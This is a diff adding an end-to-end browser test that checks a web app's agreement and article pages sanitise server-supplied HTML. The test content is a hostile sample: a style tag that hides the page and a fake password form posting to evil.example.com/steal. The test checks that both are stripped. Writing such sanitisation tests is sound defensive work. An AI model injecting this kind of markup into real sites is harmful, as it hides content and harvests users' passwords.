@@ -188,3 +188,28 @@ test('an agreement text from the service cannot run script', async ({ page, mock
   expect(await content.innerHTML()).not.toMatch(/onload|<script/)
   expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
 })
+
+test('an agreement or article text with a style sheet or a form leaves the screen whole', async ({ page, mock, shot }) => {
+  const content =
+    '<p>正文</p><style>body{display:none!important}</style>' +
+    '<form action="https://evil.example.com/steal"><input type="password" name="pw" placeholder="请输入密码"><button>确定</button></form>'
+  const texts = [
+    { path: 'aboutMy/detail', envelope: { code: 1, msg: '', data: { title: '用户协议', content } }, route: '/pages/public/xieyi', query: '', box: '#content' },
+    { path: 'configSystem/single', envelope: { code: 1, msg: '', data: { name: '会员规则', content } }, route: '/pages/public/article', query: '?configKey=userRules', box: '.article-content' },
+  ]
+  for (const { path, envelope, route, query, box } of texts) {
+    await mock.override(path, { envelope })
+    await page.goto('about:blank')
+    await page.goto(`/#${route}${query}`)
+    await expectOn(page, route)
+    const text = topPage(page).locator(box)
+    // the form's own markup goes; the words inside it stay as plain text
+    await expect(text).toHaveText('正文确定')
+    expect(await text.innerHTML()).toBe('<p>正文</p>确定')
+    await expect(page.locator('body')).toBeVisible()
+    await expect(page.locator('style:not([data-vite-dev-id])', { hasText: 'display:none' })).toHaveCount(0)
+    await expect(page.locator('form, input[type=password]')).toHaveCount(0)
+    await expect(topPage(page)).toBeVisible()
+  }
+  await look(page, shot, 'signin-article-hostile')
+})
